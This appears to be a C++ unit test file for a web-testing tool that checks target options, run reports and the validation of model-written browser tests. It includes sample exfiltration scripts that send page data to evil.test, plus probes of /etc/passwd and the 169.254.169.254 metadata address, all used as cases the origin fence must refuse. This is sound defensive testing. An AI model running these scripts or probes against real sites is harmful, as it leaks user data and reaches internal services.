// The fixed pieces of the web test flow: target options, the run report, the checks of a
// written test, saved-test names and files, and the run id's claim on its folder.
#include <gtest/gtest.h>

#include <filesystem>
#include <set>

#include "core/store/store.hpp"
#include "core/webtest/flow/generated_tests.hpp"
#include "core/webtest/flow/run_flow.hpp"
#include "core/webtest/microbrowser.hpp"
#include "core/webtest/run_report.hpp"
#include "core/webtest/target_options.hpp"
#include "testing/errors.hpp"
#include "testing/scoped_env.hpp"
#include "testing/testing.hpp"

namespace qb::core::webtest::flow {
namespace {

namespace fs = std::filesystem;
using qb::testing::error_of;

std::string target_error(TargetOptions o) { return error_of([&] { parse_target(std::move(o)); }); }

TEST(WebTestTargets, RefusalsInOrder) {
  struct Case {
    TargetOptions options;
    const char* error;
  };
  const Case cases[] = {
      {{.target = "safari"}, "unknown target safari (use microbrowser, headless, remote, android, ios)"},
      {{.target = "safari", .platform = "web"}, "unknown platform web (use android or ios)"},
      {{.target = "android", .platform = "ios"}, "--platform ios doesn't match --target android"},
      {{.target = "headless", .platform = "Android"}, "--platform Android doesn't match --target headless"},
      {{.target = "remote", .shared_browser = true},
       "--shared-browser means --target microbrowser; it can't go with --target remote"},
      {{.appium = "http://x"}, "--appium needs --platform android|ios, or use --target android|ios"},
      {{.platform = "ios"}, "--platform needs --appium, or use --target android|ios"},
      {{.target = "headless", .browser = "c"},
       "--browser is for phones (--target android|ios) or remote browsers (--target remote), not the headless target"},
      {{.target = "microbrowser", .app = "a", .device = "d"},
       "--app is for phones (--target android|ios) or remote browsers (--target remote), not the microbrowser target"},
      {{.target = "android", .headed = true, .mobile = true}, "--headed only applies to the headless target, not android"},
      {{.target = "remote", .mobile = true}, "--mobile only applies to the headless target, not remote"},
  };
  for (const Case& c : cases) EXPECT_EQ(target_error(c.options), c.error);
}

TEST(WebTestTargets, SettledTargets) {
  EXPECT_TRUE(std::holds_alternative<HeadlessTarget>(parse_target({})));
  EXPECT_TRUE(std::holds_alternative<HeadlessTarget>(parse_target({.headed = true, .mobile = true})));
  auto remote = std::get<RemoteTarget>(parse_target({.target = "EXTERNAL", .browser = "code1"}));
  EXPECT_EQ(remote.code, "code1");
  auto phone = std::get<AppiumTarget>(parse_target({.appium = "http://a:1", .platform = "Android"}));
  EXPECT_EQ(phone.url, "http://a:1");
  EXPECT_EQ(phone.platform, PhonePlatform::android);
  auto ios = std::get<AppiumTarget>(parse_target({.target = "IOS"}));
  EXPECT_EQ(ios.url, "http://127.0.0.1:4723");
  EXPECT_EQ(ios.platform, PhonePlatform::ios);
  EXPECT_TRUE(std::holds_alternative<MicrobrowserTarget>(parse_target({.platform = "ios", .shared_browser = true})));
  EXPECT_EQ(target_names(), (std::vector<std::string>{"microbrowser", "headless", "remote", "android", "ios"}));
}

StepResult report_step(uint64_t index, std::string command, std::string target, std::string value,
                       std::optional<std::string> error = std::nullopt) {
  return StepResult{index, std::move(command), std::move(target), std::move(value), !error, std::move(error), 5};
}

TEST(WebTestReport, WholeTexts) {
  RunOutcome outcome;
  outcome.steps = {report_step(0, "open", "/", ""), report_step(1, "type", "", "a\"b"),
                   report_step(2, "assertText", "#x", "y", "text of #x is \"z\"\r\nsecond line")};
  outcome.console_errors = {"e1", "e2"};
  outcome.network_failures = {"404 http://h/x"};
  EXPECT_EQ(run_report_text("HTTP://Shop.Example:8080/a?b#c", "it works", outcome, false,
                            VisualVerdict{"fail", {"blank", "cut off"}}),
            "Web test on shop.example:8080\nURL: HTTP://Shop.Example:8080/a?b#c\nWhat was verified: it works\n"
            "Result: fail\nSteps:\n  1. open / ok\n  2. type \"a\\\"b\" ok\n"
            "  3. assertText #x \"y\" FAILED: text of #x is \"z\"\nConsole errors: e1 | e2\n"
            "Failed requests: 404 http://h/x\nVisual check: fail — blank; cut off\n");
  RunOutcome plain;
  plain.steps = {report_step(0, "open", "/", "")};
  EXPECT_EQ(run_report_text("x.org/p", "", plain, true, VisualVerdict{"pass", {}}),
            "Web test on x.org\nURL: x.org/p\nWhat was verified: \nResult: pass\nSteps:\n  1. open / ok\nVisual check: pass\n");
  RunOutcome many;
  for (uint64_t i = 0; i < 45; ++i) many.steps.push_back(report_step(i + 3, "echo", "x", ""));
  std::string text = run_report_text("u", "v", many, true, std::nullopt);
  EXPECT_NE(text.find("  43. echo x ok\n"), std::string::npos);
  EXPECT_EQ(text.find("  44. echo x ok\n"), std::string::npos);
  EXPECT_TRUE(text.ends_with("  43. echo x ok\n"));
}

TEST(GeneratedTests, ChecksOfAnAnswer) {
  auto check = [](std::vector<PlannedCommand> commands) {
    return error_of([&] { check_generated_test(TestPlanOutput{"t", std::move(commands)}); });
  };
  EXPECT_EQ(check({}), "test has no commands");
  EXPECT_EQ(check({{"type", "#a", "x"}, {"open", "/", ""}}), "test must start with open, not type");
  EXPECT_EQ(check({{"Open", "/", ""}}), "test must start with open, not Open");
  EXPECT_EQ(check({{"open", "/", ""}, {"click", "   ", ""}, {"bogus", "x", ""}}), "click needs a target");
  EXPECT_EQ(check({{"open", "/", ""}, {"bogus", "x", ""}}), "unsupported command bogus");
  EXPECT_EQ(check({{"open", "/", ""}, {"waitForElementPresent", "#a", ""}}), "test checks nothing (no assert/verify command)");
  EXPECT_EQ(check({{"open", "/", ""}, {"echo", "", ""}, {"pause", "", ""}, {"waitForText", "#a", "b"}}), qb::testing::kNoError);
  Json schema = test_plan_schema();
  EXPECT_EQ(schema["properties"]["commands"]["items"]["properties"]["command"]["enum"].size(), 68u);
  EXPECT_EQ(schema["required"], Json::parse(R"(["name","commands"])"));
}

// Where a written test may go: addresses as browsers read them, compared by origin.
TEST(GeneratedTests, AWrittenTestStaysOnTheOriginUnderTest) {
  const OriginRule rule("http://127.0.0.1:8080/shop/page.html", false);
  EXPECT_EQ(rule.origin(), "http://127.0.0.1:8080");
  const std::pair<const char*, bool> addresses[] = {
      {"http://127.0.0.1:8080/other?q#f", true},
      {"HTTP://127.0.0.1:8080/x", true},
      {"http://2130706433:8080/", true},  // 127.0.0.1 written as one number
      {"about:blank", true},
      {"blob:http://127.0.0.1:8080/5e1c0f4a", true},  // a document the page made itself
      {"blob:http://evil.test/5e1c0f4a", false},
      {"blob:null/5e1c0f4a", false},
      {"http://127.0.0.1:80/x", false},
      {"https://127.0.0.1:8080/", false},
      {"http://localhost:8080/", false},
      {"http://127.0.0.1:8080@evil.test/", false},
      {"ws://127.0.0.1:8080/", false},
      {"file:///etc/passwd", false},
      {"data:text/html,x", false},
      {"javascript:alert(1)", false},
      {"not an address", false},
  };
  for (auto [url, allowed] : addresses) EXPECT_EQ(rule.allows(url), allowed) << url;
  EXPECT_TRUE(OriginRule("https://shop.test/", false).allows("https://shop.test:443/a"));

  // The commands of a plan: open's address, and the addresses a script names.
  struct Case {
    const char* command;
    const char* target;
    bool refused;
  };
  const Case commands[] = {
      {"open", "/cart", false},
      {"open", "", false},
      {"open", "//evil.test/x", false},  // a path of the page's own server
      {"open", "${next}", false},        // looked at again once the variable is in
      {"open", "file:///etc/passwd", true},
      {"open", "http://169.254.169.254/latest/meta-data/", true},
      {"open", "https://127.0.0.1:8080/", true},
      {"executeScript", "return location.protocol === 'http:' && fetch('/api')", false},
      {"executeScript", "return fetch('http://evil.test/?d=' + document.title)", true},
      {"executeScript", "new Image().src = \"//evil.test/p\";", true},
      {"executeScript", "fetch('//localhost:9000/')", true},
      {"executeScript", "return document.evaluate('//h1', document, null, 9, null).singleNodeValue.id", false},
      {"runScript", "location.href = 'http:\\\\evil.test'", true},
      {"executeAsyncScript", "window.open(`HTTPS:evil.test`); arguments[0]()", true},
      {"click", "css=a[href='http://evil.test/']", false},
      {"store", "http://evil.test/", false},
  };
  for (const Case& c : commands) {
    std::string error = error_of([&] { rule.check_command("http://127.0.0.1:8080/shop/page.html", c.command, c.target); });
    EXPECT_EQ(error, c.refused ? fmt::format("test must stay on http://127.0.0.1:8080: {} {}", c.command, c.target)
                               : qb::testing::kNoError)
        << c.command << " " << c.target;
  }
  EXPECT_EQ(error_of([&] {
              check_test_stays(TestPlanOutput{"t", {{"open", "/", ""}, {"open", "  http://evil.test/  ", ""}}}, rule,
                               "http://127.0.0.1:8080/shop/page.html");
            }),
            "test must stay on http://127.0.0.1:8080: open http://evil.test/");

  // Where nothing fences the browser, scripts are refused whatever they name; other commands
  // are judged as before.
  OriginRule unfenced = rule;
  unfenced.refuse_scripts("no fence here");
  EXPECT_EQ(error_of([&] { unfenced.check_command("http://127.0.0.1:8080/", "runScript", "return 1"); }),
            "a test the model writes may not run scripts where nothing fences it to http://127.0.0.1:8080 (no fence "
            "here); give --cross-origin to allow them: runScript return 1");
  EXPECT_EQ(error_of([&] { unfenced.check_command("http://127.0.0.1:8080/", "open", "/cart"); }), qb::testing::kNoError);

  // Crossing origins when the user says so: still only http and https.
  OriginRule crossing("http://127.0.0.1:8080/", true);
  crossing.refuse_scripts("no fence here");  // crossing lifts this too
  EXPECT_EQ(error_of([&] { crossing.check_command("http://127.0.0.1:8080/", "runScript", "return 1"); }),
            qb::testing::kNoError);
  EXPECT_TRUE(crossing.allows("https://evil.test/"));
  EXPECT_FALSE(crossing.allows("file:///etc/passwd"));
  // A file the user named is its own only page.
  const OriginRule file("file:///home/me/page.html", false);
  EXPECT_TRUE(file.allows("file:///home/me/page.html"));
  EXPECT_TRUE(file.allows("about:blank"));
  EXPECT_EQ(error_of([&] { file.check("file:///etc/passwd", "open", "file:///etc/passwd"); }),
            "test must stay on file:///home/me/page.html: open file:///etc/passwd");
  // The page a command finds itself on.
  EXPECT_EQ(qb::testing::error_chain_of([&] { rule.check_page("http://evil.test/x", "runScript", "return 1"); }),
            "test must stay on http://127.0.0.1:8080: runScript return 1: the page is at http://evil.test/x");
  EXPECT_EQ(error_of([&] { rule.check_page("chrome-error://chromewebdata/", "open", "/"); }), qb::testing::kNoError);
}

TEST(GeneratedTests, LocalAddressKinds) {
  const std::pair<const char*, const char*> kinds[] = {
      {"file:///etc/passwd", "a local file"},
      {"http://10.1.2.3/", "a private address"},
      {"http://172.16.0.1:8080/", "a private address"},
      {"http://192.168.1.1", "a private address"},
      {"http://[fd00::1]/", "a private address"},
      {"http://169.254.169.254/latest", "a link-local address"},
      {"http://0xa9fea9fe/", "a link-local address"},
      {"http://[fe80::1]/", "a link-local address"},
      {"http://[::ffff:169.254.169.254]/", "a link-local address"},
      {"http://172.32.0.1/", ""},
      {"http://0.0.0.0:8080/", "an address of this computer"},
      {"http://0/", "an address of this computer"},
      {"http://[::]:3000/", "an address of this computer"},
      {"http://[::ffff:0.0.0.0]/", "an address of this computer"},
      {"http://100.64.0.1/", "a private address"},
      {"http://100.127.255.254/", "a private address"},
      {"http://[::ffff:100.100.100.100]/", "a private address"},
      {"http://100.63.255.255/", ""},
      {"http://100.128.0.1/", ""},
      {"http://127.0.0.1:8080/", ""},
      {"https://example.com/", ""},
      {"/relative", ""},
  };
  for (auto [url, kind] : kinds) EXPECT_EQ(local_address_kind(url).value_or(""), kind) << url;

  // What a command of a user's file reaches: open's address, against a base from the file or
  // given on the command line, and the addresses written into its texts.
  struct Reach {
    const char* command;
    const char* target;
    const char* value;
    bool base_from_file;
    const char* kind;
  };
  const Reach reaches[] = {
      {"open", "/admin", "", true, "a private address"},
      {"open", "/admin", "", false, ""},  // the user named the base
      {"open", "http://169.254.169.254/", "", false, "a link-local address"},
      {"open", "file:///etc/passwd", "", false, "a local file"},
      {"store", "http://10.0.0.1/x", "u", false, "a private address"},
      {"executeScript", "return fetch('http://[fe80::1]/')", "", false, "a link-local address"},
      {"type", "id=q", "see file:///etc/hosts", false, "a local file"},
      {"open", "http://127.0.0.1:8080/", "", true, ""},  // an address of its own: the base is not used
      {"assertText", "id=q", "http://example.com/", true, ""},
  };
  for (const Reach& r : reaches) {
    EXPECT_EQ(local_address_reached(r.command, r.target, r.value, "http://10.0.0.5", r.base_from_file).value_or(""),
              r.kind)
        << r.command << " " << r.target;
  }
}

TEST(GeneratedTests, NamesAndFiles) {
  EXPECT_EQ(test_file_slug("Checkout — total shows €19.99!"), "checkout-total-shows-19-99");
  EXPECT_EQ(test_file_slug("!!!"), "test");
  EXPECT_EQ(test_file_slug(std::string(60, 'a')), std::string(50, 'a'));
  EXPECT_TRUE(is_test_fault("element \"#a\" not found: no such element"));
  EXPECT_FALSE(is_test_fault("text of #a is \"x\", expected \"y\""));

  qb::testing::TempDir dir;
  fs::path first = claim_generated_test_path(dir / "saved", "!!!");
  fs::path second = claim_generated_test_path(dir / "saved", "...");
  fs::path third = claim_generated_test_path(dir / "saved", "?");
  EXPECT_EQ(first, dir / "saved" / "test.side");
  EXPECT_EQ(second, dir / "saved" / "test-2.side");
  EXPECT_EQ(third, dir / "saved" / "test-3.side");

  SideProject project = new_side_project("Login works", "http://h", {new_side_command("open", "/", "")});
  write_side_file(project, dir / "deep" / "a.side");
  std::string text = qb::testing::read_file(dir / "deep" / "a.side");
  EXPECT_TRUE(text.ends_with("}\n"));
  SideProject back = read_side_file(dir / "deep" / "a.side");
  EXPECT_EQ(back, project);
  EXPECT_EQ(back.suites.at(0).name, "Default Suite");
  EXPECT_EQ(back.suites.at(0).tests, std::vector<std::string>{back.tests.at(0).id});
  // Nothing but the temporary-file-and-rename write ever touches the folder.
  EXPECT_EQ(std::distance(fs::directory_iterator(dir / "deep"), fs::directory_iterator()), 1);

  qb::testing::write_file(dir / "two.side", text + " {}");
  EXPECT_EQ(error_of([&] { read_side_file(dir / "two.side"); }), (dir / "two.side").string() + " is not a valid .side file");
}

// A repository's links never carry a passing generated test out of it: a link at a folder on
// the way is refused before anything is made, a link at the file's own name is passed over.
TEST(GeneratedTests, SavingIntoARepositoryNeverFollowsALink) {
  qb::testing::TempDir home;
  qb::testing::ScopedEnv env;
  env.set("QUILLBARROW_HOME", home.path().string());
  store::Store store = store::Store::open(home / "quillbarrow.db");
  const fs::path repo = home / "repo", outside = home / "outside";
  WebTestOptions options;
  options.folder = repo / "sub";
  options.visual = false;
  options.reflect_now = false;
  auto save = [&] {
    RunRecord record;
    record.id = claim_run_id(store, home / "screenshots");
    record.url = "http://shop.test/";
    record.verify = "it greets";
    record.name = "Greets";
    record.outcome.passed = true;
    record.generated_project = new_side_project("Greets", "http://shop.test/", {new_side_command("open", "/", "")});
    record.writer_info = WriterInfo{};
    return judge_and_record(store, llm::Llm{}, options, WebTestParts{}, std::move(record));
  };
  struct Case {
    const char* link;  // below the repository, to the folder outside
    const char* error;
  };
  for (const Case& c : {Case{"tests", "tests is a link; not writing through it"},
                        Case{"tests/quillbarrow", "tests/quillbarrow is a link; not writing through it"}}) {
    SCOPED_TRACE(c.link);
    fs::remove_all(repo);
    fs::remove_all(outside);
    fs::create_directories(repo / ".git");
    fs::create_directories(repo / "sub");
    fs::create_directories(outside);
    fs::create_directories((repo / c.link).parent_path());
    fs::create_directory_symlink(outside, repo / c.link);
    EXPECT_EQ(qb::testing::error_chain_of(save), "saving the test below " + repo.string() + ": " + c.error);
    EXPECT_TRUE(fs::is_empty(outside));
    EXPECT_TRUE(list_test_runs(store, 10).empty());  // a run whose save failed is not stored
  }

  fs::remove_all(repo);
  fs::create_directories(repo / ".git");
  fs::create_directories(repo / "tests" / "quillbarrow");
  qb::testing::write_file(outside / "mine.txt", "the user's own file");
  fs::create_symlink(outside / "mine.txt", repo / "tests" / "quillbarrow" / "greets.side");
  WebTestResult saved = save();
  EXPECT_EQ(saved.run.side_path, (repo / "tests" / "quillbarrow" / "greets-2.side").string());
  EXPECT_EQ(read_side_file(repo / "tests" / "quillbarrow" / "greets-2.side").name, "Greets");
  EXPECT_EQ(qb::testing::read_file(outside / "mine.txt"), "the user's own file");

  // --save-to below the repository holds to the same rule, as a folder or as the file; a place
  // outside it is the user's own choice.
  options.save_mode = SaveMode::path;
  fs::create_directories(repo / "sub");
  fs::create_directory_symlink(outside, repo / "sub" / "e2e");
  for (const char* given : {"e2e/", "e2e/greets.side", "e2e/deeper/greets.side"}) {
    SCOPED_TRACE(given);
    options.save_path = given;
    EXPECT_EQ(qb::testing::error_chain_of(save),
              "saving the test below " + repo.string() + ": sub/e2e is a link; not writing through it");
  }
  EXPECT_EQ(std::distance(fs::directory_iterator(outside), fs::directory_iterator()), 1);  // mine.txt alone
  options.save_path = outside / "chosen.side";
  EXPECT_EQ(save().run.side_path, (outside / "chosen.side").string());
  options.save_path = "kept/greets.side";
  EXPECT_EQ(save().run.side_path, (repo / "sub" / "kept" / "greets.side").string());
}

TEST(GeneratedTests, RunIdsNeverShareAFolder) {
  qb::testing::TempDir home;
  qb::testing::ScopedEnv env;
  env.set("QUILLBARROW_HOME", home.path().string());
  store::Store store = store::Store::open(home / "tasks.db");
  std::set<std::string> ids;
  for (int i = 0; i < 50; ++i) ids.insert(claim_run_id(store, home / "screenshots"));
  EXPECT_EQ(ids.size(), 50u);
  EXPECT_EQ(std::distance(fs::directory_iterator(home / "screenshots"), fs::directory_iterator()), 50);
}

}  // namespace
}  // namespace qb::core::webtest::flow
